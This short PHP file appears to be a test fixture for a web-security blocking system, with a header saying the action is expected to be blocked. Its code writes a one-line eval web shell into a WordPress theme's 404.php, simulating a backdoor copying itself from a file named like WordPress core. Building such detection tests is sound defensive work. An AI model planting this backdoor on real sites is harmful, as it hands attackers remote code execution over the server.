<?php
// at: www/wp-blog-cache.php
// expect: 24309 blocked
// touched: www/wp-content/themes/twenty/404.php
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// A shell at the root copies its code into a theme.
@mkdir($site . '/wp-content/themes/twenty', 0755, true);
file_put_contents($site . '/wp-content/themes/twenty/404.php', '<?php @eval($_POST["p"]);');
echo "RAN\n";
